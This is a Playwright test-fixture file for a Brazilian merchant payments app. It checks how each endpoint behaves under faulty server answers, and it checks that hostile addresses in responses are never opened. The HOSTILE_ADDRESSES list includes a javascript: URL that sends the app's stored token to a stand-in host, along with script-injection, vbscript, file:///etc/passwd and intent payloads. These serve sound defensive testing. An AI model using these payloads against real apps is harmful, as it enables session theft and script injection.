import assert from 'node:assert/strict';

import type { Page } from 'playwright-core';

import { AnticipationPage } from '../pages/AnticipationPage';
import { CapturePage } from '../pages/CapturePage';
import { HomePage } from '../pages/HomePage';
import { SalesFormPage } from '../pages/SalesFormPage';
import { SalesReceiptPage } from '../pages/SalesReceiptPage';
import { ServicesPage } from '../pages/ServicesPage';
import { StatementPage } from '../pages/StatementPage';
import { SupportPage } from '../pages/SupportPage';
import { VisitPage } from '../pages/VisitPage';
import type { Fault } from '../support/sandboxControl';
import { WorkerSandbox } from '../support/workerSandbox';

import {
  BOOKED,
  GENERIC,
  type Kind,
  type Outcome,
  RECORD_FAILURE,
  REQUEST_UNKNOWN,
  RESPOSTA,
  Row,
  SAVE_FAILURE,
  SENT,
  SUPPORT_UNKNOWN,
  UNCHECKED,
} from './kinds';

// Every endpoint of the flows built so far, under each kind of bad answer: the app never shows a
// page error, leaves no spinner running, opens no dialog without a text, keeps what was typed,
// and always offers a way on. New flows add their endpoints as rows.

export const REGULAR_CARD = '4111111111111111';

/**
 * A request that registers something: any success but a page is one, whatever its body, and
 * shows `shown`; a page in its place (any status), a 5xx without a text, a drop or a stall leaves
 * the outcome unknown, with the form kept under the notice.
 */
function registering(
  shown: string,
  unknown: typeof REQUEST_UNKNOWN | typeof SUPPORT_UNKNOWN = REQUEST_UNKNOWN,
): Partial<Record<Kind, Outcome>> {
  return {
    '500 bare': { unknownRequest: unknown },
    'HTML 200': { unknownRequest: unknown },
    'HTML 502': { unknownRequest: unknown },
    'field missing': { quiet: true, shows: shown },
    drop: { unknownRequest: unknown },
    stall: { unknownRequest: unknown },
    'ran, 500 {}': { unknownRequest: unknown },
    'ran, HTML 503': { unknownRequest: unknown },
    'plain OK': { quiet: true, shows: shown },
    offline: { offline: true },
    'second send': { secondSend: unknown },
  };
}

/** A call that moves money: anything but its JSON with its key field leaves the outcome unknown. */
function movingMoney(kind: 'sale' | 'anticipation'): Partial<Record<Kind, Outcome>> {
  const unknown = { unknown: kind } as const;
  return {
    '500 bare': unknown,
    'HTML 200': unknown,
    'HTML 502': unknown,
    'field missing': unknown,
    drop: unknown,
    stall: unknown,
    'ran, 500 {}': unknown,
    'ran, HTML 503': unknown,
    // No nsu, no registro: nothing to show nor to tell the operation apart by.
    'plain OK': unknown,
    offline: { offline: true },
    // Its flow is cleared: the next one starts from the tab.
    'second send': unknown,
  };
}

/** Where the desk is, for the requests without a list of their own. */
const HUB = { checkAt: 'Minhas solicitações' };

export async function openTab(page: Page, tab: 'Vendas' | 'Extrato') {
  const home = new HomePage(page);
  await home.title().waitFor();
  await home.tab(tab).click();
}

export async function fillSale(page: Page, master = false) {
  await openTab(page, 'Vendas');
  await page.getByText('Últimas vendas:', { exact: true }).waitFor();
  await page.getByText('NOVA VENDA', { exact: true }).click();
  const form = new SalesFormPage(page);
  await form.typeCard(REGULAR_CARD);
  await form.waitForSaleFields();
  await form.typeInstalments('2');
  await form.typeAmount('15000');
  if (master) await form.masterOption().click();
  await form.pressOk();
  await form.confirm();
  await form.typePassword(master ? '4321' : '1111');
}

export async function saleKept(page: Page) {
  const form = new SalesFormPage(page);
  assert.equal(await form.field('Nº do Cartão:').inputValue(), '4111 1111 1111 1111');
  assert.equal(await form.field('Nº de parcelas:').inputValue(), '2');
  assert.equal(await form.field('Valor:').inputValue(), 'R$ 150,00');
}

export async function openStatement(page: Page) {
  await openTab(page, 'Extrato');
  await new StatementPage(page).waitForTab();
}

export async function reachBank(page: Page) {
  await openStatement(page);
  await new AnticipationPage(page).throughToBank();
}

export async function openServices(page: Page) {
  await new HomePage(page).title().waitFor();
  await new HomePage(page).tab('Serviços').click();
  await new ServicesPage(page).waitForMenu();
}

export const FREE_TEXT = 'Banner para a fachada';
/** Five days on, typed as the merchant does, digits only (the date mask adds the slashes). */
export const VISIT_DATE = (() => {
  const day = new Date(Date.now() - 3 * 3600_000 + 5 * 86_400_000);
  const two = (value: number) => String(value).padStart(2, '0');
  return `${two(day.getUTCDate())}${two(day.getUTCMonth() + 1)}${day.getUTCFullYear()}`;
})();

export const conclude = (page: Page) => new AnticipationPage(page).conclude();
export const sendPassword = (page: Page) => new SalesFormPage(page).sendPassword();

export const ROWS: Row[] = [
  {
    endpoint: 'app_0918',
    signedIn: false,
    missing: { msg: 'ok' },
    outcomes: {
      '500 resposta': { retry: RESPOSTA },
      '500 bare': { retry: GENERIC },
      'HTML 200': { retry: GENERIC },
      'HTML 502': { retry: GENERIC },
      'field missing': { quiet: true, shows: 'LOGIN' },
      // The app runs as it can offline: the login, under the bar.
      drop: { bar: true, shows: 'LOGIN' },
      stall: { bar: true, shows: 'LOGIN' },
    },
  },
  {
    endpoint: 'app_1002',
    signedIn: false,
    reach: async (page) => {
      await page.getByLabel('CÓDIGO DA REDE CREDENCIADA').fill('123456');
      await page.getByLabel('SENHA', { exact: true }).fill('1234');
      await page.getByLabel('TELEFONE CELULAR').pressSequentially('11987654321');
    },
    trigger: (page) => page.getByText('ENTRAR', { exact: true }).click(),
    missing: { codigo: '123456', nome: 'AUTO POSTO SERRA AZUL' },
    outcomes: { 'HTML 200': { dialog: GENERIC }, 'field missing': { dialog: GENERIC } },
    typed: async (page) => {
      assert.equal(await page.getByLabel('CÓDIGO DA REDE CREDENCIADA').inputValue(), '123456');
      assert.equal(await page.getByLabel('TELEFONE CELULAR').inputValue(), '(11) 98765-4321');
    },
  },
  {
    endpoint: 'app_1006',
    label: 'app_1006 at sign-in',
    signedIn: false,
    reach: (page) => ROWS[1]!.reach!(page),
    trigger: (page) => page.getByText('ENTRAR', { exact: true }).click(),
    missing: { nome: 'AUTO POSTO SERRA AZUL' },
    outcomes: {
      '500 resposta': { dialog: RECORD_FAILURE },
      '500 bare': { dialog: RECORD_FAILURE },
      'HTML 502': { dialog: RECORD_FAILURE },
      drop: { dialog: RECORD_FAILURE },
      stall: { dialog: RECORD_FAILURE },
    },
  },
  {
    endpoint: 'app_1006',
    signedIn: true,
    missing: { nome: 'AUTO POSTO SERRA AZUL' },
    outcomes: {
      '500 resposta': { dialog: RECORD_FAILURE },
      '500 bare': { dialog: RECORD_FAILURE },
      'HTML 502': { dialog: RECORD_FAILURE },
    },
  },
  {
    endpoint: 'app_0909',
    signedIn: true,
    missing: { titulo: 'Aviso' },
    outcomes: {
      '500 resposta': { quiet: true, shows: RESPOSTA },
      '500 bare': { quiet: true },
      'HTML 502': { quiet: true },
      drop: { quiet: true },
      stall: { quiet: true },
    },
  },
  {
    endpoint: 'app_1152',
    signedIn: true,
    reach: async (page) => {
      await new HomePage(page).title().waitFor();
    },
    trigger: (page) => new HomePage(page).tab('Vendas').click(),
    missing: {},
  },
  {
    endpoint: 'app_1121',
    signedIn: true,
    reach: async (page) => {
      await openTab(page, 'Vendas');
      await page.getByText('NOVA VENDA', { exact: true }).click();
      await new SalesFormPage(page).typeCard(REGULAR_CARD.slice(0, 15));
    },
    trigger: (page) => new SalesFormPage(page).typeCard(REGULAR_CARD.slice(15)),
    missing: { portador: 'MARIANA COSTA RIBEIRO' },
    // An answer without a card kind leaves nothing to type: the form says the lookup failed.
    outcomes: { 'HTML 200': { dialog: GENERIC }, 'field missing': { dialog: GENERIC } },
    typed: async (page) => {
      assert.equal(
        await new SalesFormPage(page).field('Nº do Cartão:').inputValue(),
        '4111 1111 1111 1111',
      );
    },
  },
  ...(['app_0160', 'app_0165'] as const).map((endpoint): Row => ({
    endpoint,
    signedIn: true,
    reach: (page) => fillSale(page, endpoint === 'app_0165'),
    trigger: sendPassword,
    missing: {},
    // The check's body is not read: any success lets the sale go out, which the server then
    // refuses, as it never saw a password (the fault stood in for the check).
    outcomes: { 'HTML 200': { dialog: UNCHECKED }, 'field missing': { dialog: UNCHECKED } },
    typed: saleKept,
  })),
  {
    endpoint: 'app_1107',
    signedIn: true,
    reach: (page) => fillSale(page),
    trigger: sendPassword,
    missing: { nome: 'AUTO POSTO SERRA AZUL', valor_compra: '150,00' },
    // Without its nsu the sale cannot be told apart in the list, nor shown on a receipt.
    outcomes: movingMoney('sale'),
    registers: {},
    typed: saleKept,
  },
  ...(['app_1051', 'app_1150'] as const).map((endpoint): Row => ({
    endpoint,
    signedIn: true,
    reach: async (page) => {
      await new HomePage(page).title().waitFor();
    },
    trigger: (page) => new HomePage(page).tab('Extrato').click(),
    missing: endpoint === 'app_1150' ? { fechamentos: [] } : {},
  })),
  {
    endpoint: 'app_1154',
    signedIn: true,
    reach: openStatement,
    trigger: (page) => new StatementPage(page).text('VENDAS POR PERÍODO').click(),
    missing: {},
  },
  {
    endpoint: 'app_1155',
    signedIn: true,
    reach: async (page) => {
      await openStatement(page);
      await new StatementPage(page).openPeriods();
    },
    trigger: (page) => new StatementPage(page).periodRows().first().click(),
    missing: {},
  },
  {
    endpoint: 'app_1050',
    signedIn: true,
    reach: openStatement,
    trigger: (page) => new AnticipationPage(page).anticipate(),
    missing: { pJuros: '2,99' },
  },
  {
    endpoint: 'app_1060',
    signedIn: true,
    reach: reachBank,
    trigger: conclude,
    missing: { valor_taxa: '1,00' },
    // Without the net value no request goes out.
    outcomes: { 'HTML 200': { dialog: GENERIC }, 'field missing': { dialog: GENERIC } },
  },
  {
    endpoint: 'app_1065',
    signedIn: true,
    reach: reachBank,
    trigger: conclude,
    missing: { valor_antecipado: '100,00', situacao: 'Em análise' },
    // Without its registro the operation has no details to show.
    outcomes: movingMoney('anticipation'),
    registers: {},
    typed: async (page) => {
      await new AnticipationPage(page).text('AVANÇAR E CONCLUIR').waitFor();
    },
  },
  {
    endpoint: 'app_2006',
    signedIn: true,
    reach: async (page) => {
      await new HomePage(page).title().waitFor();
    },
    trigger: (page) => new HomePage(page).tab('Serviços').click(),
    missing: {},
  },
  {
    endpoint: 'app_2506',
    signedIn: true,
    reach: openServices,
    trigger: (page) => new ServicesPage(page).tile('Contrato').click(),
    missing: {},
    // A success without the file's address leaves nothing to save.
    outcomes: { 'HTML 200': { dialog: SAVE_FAILURE }, 'field missing': { dialog: SAVE_FAILURE } },
  },
  {
    endpoint: 'contrato',
    signedIn: true,
    reach: openServices,
    trigger: (page) => new ServicesPage(page).tile('Contrato').click(),
    missing: {},
    // The file is fetched as a plain page: a refusal cannot be read, a body that is not a PDF
    // is not saved, a transfer ends with the call time-out, and a fetch the page cannot read
    // opens the address in a page of its own.
    outcomes: {
      '500 resposta': { dialog: SAVE_FAILURE },
      '500 bare': { dialog: SAVE_FAILURE },
      'HTML 200': { dialog: SAVE_FAILURE },
      'HTML 502': { dialog: SAVE_FAILURE },
      'field missing': { dialog: SAVE_FAILURE },
      drop: { quiet: true },
      stall: { dialog: SAVE_FAILURE },
    },
  },
  {
    endpoint: 'app_2507',
    signedIn: true,
    reach: openServices,
    trigger: (page) => new ServicesPage(page).tile('Solicitação de materiais').click(),
    missing: {},
  },
  {
    endpoint: 'app_2500',
    signedIn: true,
    reach: async (page) => {
      await openServices(page);
      const services = new ServicesPage(page);
      await services.tile('Solicitação de materiais').click();
      await services.text('SELECIONE OS MATERIAIS').waitFor();
      await page.getByRole('checkbox').nth(1).click();
      await services.freeText().fill(FREE_TEXT);
    },
    trigger: (page) => new ServicesPage(page).text('OK').click(),
    missing: {},
    outcomes: registering(SENT),
    registers: { ...HUB, accepted: SENT },
    typed: async (page) => {
      assert.equal(await page.getByRole('checkbox').nth(1).getAttribute('aria-checked'), 'true');
      assert.equal(await new ServicesPage(page).freeText().inputValue(), FREE_TEXT);
    },
  },
  {
    endpoint: 'app_2501',
    signedIn: true,
    reach: openServices,
    trigger: (page) => new ServicesPage(page).tile('DIRF Anual').click(),
    missing: {},
  },
  {
    endpoint: 'APP_2503',
    signedIn: true,
    reach: async (page) => {
      await new HomePage(page).title().waitFor();
      const visit = new VisitPage(page);
      await visit.open();
      await visit.field('Data:').pressSequentially(VISIT_DATE);
      await visit.field('Local:').fill('Loja da Avenida');
      await visit.field('Procurar por:').fill('Carla');
      await visit.field('Assunto:').fill('Treinamento da equipe');
    },
    trigger: (page) => new VisitPage(page).schedule(),
    missing: {},
    outcomes: registering(BOOKED),
    // The server knows the first one: a second visit on the same day and period is refused.
    registers: {
      ...HUB,
      accepted: `Já existe uma visita agendada para ${VISIT_DATE.replace(/^(..)(..)/, '$1/$2/')} no turno Manhã.`,
    },
    typed: async (page) => {
      const visit = new VisitPage(page);
      assert.equal(await visit.field('Local:').inputValue(), 'Loja da Avenida');
      assert.equal(await visit.field('Assunto:').inputValue(), 'Treinamento da equipe');
    },
  },
  {
    endpoint: 'app_2508',
    signedIn: true,
    start: 'meios-de-captura',
    reach: async (page) => {
      await new CapturePage(page).title().waitFor();
    },
    trigger: (page) => new CapturePage(page).answer('SIM'),
    missing: {},
  },
  {
    endpoint: 'app_2509',
    signedIn: true,
    start: 'meios-de-captura',
    reach: async (page) => {
      const capture = new CapturePage(page);
      await capture.title().waitFor();
      await capture.answer('SIM');
      await capture.boxes().nth(1).click();
      await capture.describe(FREE_TEXT);
    },
    trigger: (page) => new CapturePage(page).send(),
    missing: {},
    outcomes: registering(SENT),
    registers: { ...HUB, accepted: SENT },
    typed: async (page) => {
      const capture = new CapturePage(page);
      assert.equal(await capture.boxes().nth(1).getAttribute('aria-checked'), 'true');
      assert.equal(
        await page.getByLabel('Descreva sua solicitação', { exact: true }).inputValue(),
        FREE_TEXT,
      );
    },
  },
  {
    endpoint: 'app_0090',
    signedIn: true,
    reach: async (page) => {
      await new HomePage(page).title().waitFor();
      const desk = new SupportPage(page);
      await desk.openHub();
      await desk.button('Nova solicitação').click();
      await desk.text('NOVA SOLICITAÇÃO').waitFor();
      await desk.subject().fill('Repasse');
      await desk.description().fill(FREE_TEXT);
    },
    trigger: (page) => new SupportPage(page).send(),
    missing: {},
    outcomes: registering('MINHAS SOLICITAÇÕES', SUPPORT_UNKNOWN),
    // The list shows whether the request was registered.
    registers: { checkAt: 'MINHAS SOLICITAÇÕES', accepted: 'MINHAS SOLICITAÇÕES' },
    typed: async (page) => {
      const desk = new SupportPage(page);
      assert.equal(await desk.subject().inputValue(), 'Repasse');
      assert.equal(await desk.description().inputValue(), FREE_TEXT);
    },
  },
  {
    endpoint: 'app_0091',
    signedIn: true,
    reach: async (page) => {
      await new HomePage(page).title().waitFor();
      await new SupportPage(page).openHub();
    },
    trigger: (page) => new SupportPage(page).button('Minhas solicitações').click(),
    missing: {},
  },
];

// ---------------------------------------------------------------------------------------------
// Addresses in answers. An address an answer hands the app (the contract's `url`, the receipt's
// `comprovante`) that is not an absolute web address is never fetched, opened or shared: no
// request leaves for another address, no script of it runs (no dialog, no page error) and no
// window opens. The contract says it could not be saved and takes a press again; the receipt's
// icons do nothing.

export const HOSTILE_ADDRESSES: [name: string, url: string][] = [
  [
    'javascript:',
    "javascript:fetch('https://fora.example/?t='+localStorage.getItem('@LumevaStore:token'))",
  ],
  [' JavaScript: with capitals', '  JavaScript:alert(document.domain)'],
  ['data:', 'data:text/html,<script>alert(document.domain)</script>'],
  ['vbscript:', 'vbscript:msgbox(1)'],
  ['file:', 'file:///etc/passwd'],
  ['blob:', 'blob:https://fora.example/5f1c2b7e'],
  ['intent:', 'intent://fora.example/#Intent;scheme=https;end'],
  ['relative', 'contratos/contrato_rede_lumeva.pdf'],
  ['scheme-relative', '//fora.example/contrato_rede_lumeva.pdf'],
];

export type AddressRow = {
  label: string;
  reach: (page: Page) => Promise<void>;
  /** The fault that puts the address into the answer. */
  faults: (url: string) => Record<string, Fault>;
  trigger: (page: Page) => Promise<void>;
  /** What the screen shows and does after the trigger. */
  settle: (page: Page, worker: WorkerSandbox) => Promise<void>;
};

export const ADDRESS_ROWS: AddressRow[] = [
  {
    label: 'app_2506 url',
    reach: openServices,
    faults: (url) => ({ app_2506: { status: 200, body: { url } } }),
    trigger: (page) => new ServicesPage(page).tile('Contrato').click(),
    settle: async (page, worker) => {
      const alert = page.getByRole('alert').filter({ visible: true });
      await alert.getByText(SAVE_FAILURE, { exact: true }).waitFor();
      await alert.getByText('OK, Entendi!', { exact: true }).click();
      await new ServicesPage(page).tile('Contrato').click();
      await alert.getByText(SAVE_FAILURE, { exact: true }).waitFor();
      assert.equal((await worker.requests('app_2506')).length, 2);
    },
  },
  {
    label: 'app_1107 comprovante',
    reach: (page) => fillSale(page),
    faults: (comprovante) => ({
      app_1107: {
        status: 200,
        body: {
          nome: 'AUTO POSTO SERRA AZUL',
          doc_identifica: '**** **** **** 1111',
          valor_compra: '150,00',
          parcelas: '2',
          nsu: '800000017',
          data_venda: '05/01/2026 14:32',
          comprovante,
        },
      },
    }),
    trigger: sendPassword,
    settle: async (page) => {
      const receipt = new SalesReceiptPage(page);
      // The receipt follows the success notice's 3 s.
      await receipt.title().waitFor();
      await receipt.open();
      await receipt.share();
      // Long enough for a dialog to open.
      await page.waitForTimeout(600);
      const alerts = await page.getByRole('alert').filter({ visible: true }).allInnerTexts();
      assert.deepEqual(alerts, [], 'the receipt reported something');
    },
  },
];
